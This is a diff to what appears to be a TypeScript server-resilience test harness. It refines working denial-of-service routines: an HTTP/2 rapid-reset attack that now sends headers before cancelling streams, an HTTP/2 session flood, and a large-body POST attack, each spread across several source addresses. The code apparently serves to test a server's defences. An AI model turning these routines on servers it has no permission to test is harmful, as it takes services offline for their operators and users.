@@ -1,4 +1,4 @@
-import { request } from 'node:http';
+import { type ClientRequest, request } from 'node:http';
 import { type ClientHttp2Session, connect, constants } from 'node:http2';
 
 /** An attack on the server, run in a process of its own so that its work does not delay the probe's timings. */
@@ -70,12 +70,16 @@ async function http2Attack(plan: AttackPlan, until: number): Promise<AttackResul
     let session = open(localAddress);
     while (Date.now() < until) {
       if (session.closed || session.destroyed) session = open(localAddress);
+      const batch = [];
       for (let index = 0; index < BATCH && !session.destroyed; index += 1) {
         const stream = session.request({ ':path': plan.path });
         stream.on('error', () => {});
-        stream.close(constants.NGHTTP2_CANCEL);
+        batch.push(stream);
         sent += 1;
       }
+      // Once their headers are on their way.
+      await new Promise((resolve) => setImmediate(resolve));
+      for (const stream of batch) stream.close(constants.NGHTTP2_CANCEL);
       await new Promise((resolve) => setTimeout(resolve, 10));
     }
     session.destroy();
@@ -83,6 +87,8 @@ async function http2Attack(plan: AttackPlan, until: number): Promise<AttackResul
   const flood = async (localAddress: string) => {
     while (Date.now() < until) {
       const session = open(localAddress);
+      // Streams still asked for at the end are not waited for.
+      setTimeout(() => session.destroy(), Math.max(0, until - Date.now())).unref();
       const streams = async () => {
         while (Date.now() < until && !session.closed && !session.destroyed) await ask(session);
       };
@@ -109,6 +115,14 @@ async function deepBodyAttack(plan: AttackPlan, until: number): Promise<AttackRe
   let sent = 0;
   let answered = 0;
   let failed = 0;
+  const pending = new Set<ClientRequest>();
+  // Bodies still waiting for their answer at the end are not waited for.
+  const end = setTimeout(
+    () => {
+      for (const outgoing of pending) outgoing.destroy();
+    },
+    Math.max(0, until - Date.now()),
+  );
   const post = (localAddress: string) =>
     new Promise<void>((resolve) => {
       sent += 1;
@@ -129,6 +143,11 @@ async function deepBodyAttack(plan: AttackPlan, until: number): Promise<AttackRe
           response.once('error', resolve);
         },
       );
+      pending.add(outgoing);
+      outgoing.once('close', () => {
+        pending.delete(outgoing);
+        resolve();
+      });
       outgoing.once('error', () => {
         failed += 1;
         resolve();
@@ -141,6 +160,7 @@ async function deepBodyAttack(plan: AttackPlan, until: number): Promise<AttackRe
   await Promise.all(
     plan.addresses.flatMap((address) => Array.from({ length: plan.perAddress }, () => client(address))),
   );
+  clearTimeout(end);
   return { sent, answered, failed, sessionsClosed: {} };
 }
 
